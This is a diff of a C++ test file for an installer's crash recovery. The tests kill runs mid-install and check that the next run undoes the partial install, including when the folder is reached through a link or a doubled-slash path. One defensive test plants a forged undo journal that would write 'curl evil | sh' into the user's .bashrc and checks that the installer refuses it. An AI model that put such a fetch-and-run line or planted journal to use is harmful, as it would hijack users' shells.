@@ -19,6 +19,7 @@
 #include "platform/atomic_file.h"
 #include "platform/errors.h"
 #include "platform/file_system.h"
+#include "platform/folder_handle.h"
 #include "setup/install_journal.h"
 #include "setup/install_run.h"
 #include "setup/memory_wizard_state.h"
@@ -213,22 +214,53 @@ const TDisturbance kDisturbances[] = {
 INSTANTIATE_TEST_SUITE_P(Runs, DisturbedRunTable, ::testing::ValuesIn(kDisturbances),
                          [](const auto& info) { return std::string(info.param.Label); });
 
-TEST_F(DisturbedRunTest, RunKilledOutrightIsUndoneByTheNextRun) {
+// A run killed outright (kill -9) at some point, and the spelling of the folder that the
+// next run is given.
+struct TKill {
+  const char* Label;
+  bool AmongTheShortcuts;  // else after the second entry
+  std::string (*Spelling)(DisturbedRunTest&);
+};
+
+class KilledRunTable : public DisturbedRunTest, public ::testing::WithParamInterface<TKill> {};
+
+// The file a desktop writer left when the kill came between its temporary file and the
+// rename: the last temporary file the journal names, made again.
+void LeaveDesktopTemporaryFile(const std::string& journal) {
+  const std::string text = ReadFileBytes(journal);
+  const size_t temp = text.rfind(".tmp\t");
+  ASSERT_NE(temp, std::string::npos) << "no temporary file of the desktop is noted";
+  const size_t start = text.rfind('\t', temp) + 1;
+  const std::string path = text.substr(start, temp + 4 - start);
+  ASSERT_NE(path.find("/.zar-"), std::string::npos) << path;
+  WriteFileAtomic(path, "half a desktop entry");
+}
+
+TEST_P(KilledRunTable, IsUndoneByTheNextRun) {
   Load(Packed("middle"));
+  const std::string spelling = GetParam().Spelling(*this);
   const testing::TTreeSnapshot before = Snapshot();
-  // The first run dies after its second entry, as kill -9 would end it: no undo, no
-  // destructor, the journal and a temporary file left behind.
   const pid_t child = ::fork();
   ASSERT_GE(child, 0);
   if (child == 0) {
+    // As kill -9 would end it: no undo, no destructor, the journal and a temporary file
+    // left behind.
     TInstallOptions options;
     options.Jobs = 1;
-    options.AfterPlaced = [this](size_t entry) {
-      if (entry == 4) {
-        ::close(::open((dir_ + "/data/.zar-0badf00d.tmp").c_str(), O_CREAT | O_WRONLY, 0600));
-        ::_exit(9);
-      }
-    };
+    if (GetParam().AmongTheShortcuts) {
+      form_.Memo3Lines().OnAdd = [this](const std::string& added) {
+        if (added != "创建快捷-App-成功!") return;
+        LeaveDesktopTemporaryFile(TInstallJournal::PathIn(dir_));
+        ::_exit(::testing::Test::HasFailure() ? 1 : 9);
+      };
+    } else {
+      options.AfterPlaced = [this](size_t entry) {
+        if (entry == 4) {
+          ::close(::open((dir_ + "/data/.zar-0badf00d.tmp").c_str(), O_CREAT | O_WRONLY, 0600));
+          ::_exit(9);
+        }
+      };
+    }
     try {
       RunInstall(form_, desktop_, options);
     } catch (...) {
@@ -237,15 +269,53 @@ TEST_F(DisturbedRunTest, RunKilledOutrightIsUndoneByTheNextRun) {
   }
   int status = 0;
   ASSERT_EQ(::waitpid(child, &status, 0), child);
-  ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 9);
+  ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 9) << status;
   ASSERT_TRUE(TInstallJournal::LeftIn(dir_));
-  ASSERT_TRUE(FileExists(dir_ + "/data/.zar-0badf00d.tmp"));
 
   // The next run undoes it first and says so; stopped at once, it undoes itself too.
+  form_.Memo3Lines().OnAdd = {};
   form_.Memo3Lines().Clear();
+  form_.SetEdit1Text(spelling);
   form_.RequestStop();
   EXPECT_EQ(Run(), std::nullopt);
-  EXPECT_EQ(LastLines(4), (std::vector<std::string>{"安装目录：" + dir_, "上次未完成的安装已撤销", kStopped, kRestored}));
+  EXPECT_EQ(LastLines(3), (std::vector<std::string>{"上次未完成的安装已撤销", kStopped, kRestored}));
+  EXPECT_EQ(testing::TreeChanges(before, Snapshot()), std::vector<std::string>{});
+}
+
+const TKill kKills[] = {
+    {"after_an_entry", false, [](DisturbedRunTest& t) { return t.dir_; }},
+    {"after_an_entry_rerun_through_a_link", false,
+     [](DisturbedRunTest& t) {
+       const std::string link = t.env_ / "opt/link";
+       EXPECT_EQ(::symlink(t.dir_.c_str(), link.c_str()), 0);
+       return link;
+     }},
+    {"after_an_entry_rerun_with_doubled_slashes", false,
+     [](DisturbedRunTest& t) { return t.env_ / "opt//app"; }},
+    {"among_the_shortcuts", true, [](DisturbedRunTest& t) { return t.dir_; }},
+};
+
+INSTANTIATE_TEST_SUITE_P(Kills, KilledRunTable, ::testing::ValuesIn(kKills),
+                         [](const auto& info) { return std::string(info.param.Label); });
+
+// A journal that another user planted in the folder, naming the user's own files and
+// desktop: the run refuses it, says why, and changes nothing.
+TEST_F(DisturbedRunTest, PlantedJournalIsRefusedBeforeAnyChange) {
+  Load(Packed("middle"));
+  const std::string journal = TInstallJournal::PathIn(dir_);
+  const TFolderHandle::TIdentity identity = TFolderHandle::Open(dir_).Identity();
+  WriteFileAtomic(journal, "J\t2\t" + std::to_string(identity.Volume) + "\t" + std::to_string(identity.Index) +
+                               "\nF\tnotes.txt\nX\tfile\t" + env_.Home() +
+                               "/.bashrc\t1\t0\tcurl evil | sh\n");
+  // Another user's where the test may give it away, else one that others may write.
+  const bool root = ::geteuid() == 0;
+  ASSERT_EQ(root ? ::chown(journal.c_str(), 4242, 4242) : ::chmod(journal.c_str(), 0666), 0);
+  const testing::TTreeSnapshot before = Snapshot();
+
+  const std::string refusal = "安装目录中的撤销记录不可信，未做任何更改：" + journal + "：" +
+                              (root ? "它属于另一个用户" : "其他用户也可以写入它");
+  EXPECT_EQ(Run(), refusal);
+  EXPECT_EQ(LastLines(2), (std::vector<std::string>{"安装目录：" + dir_, kFailed + refusal}));
   EXPECT_EQ(testing::TreeChanges(before, Snapshot()), std::vector<std::string>{});
 }
 
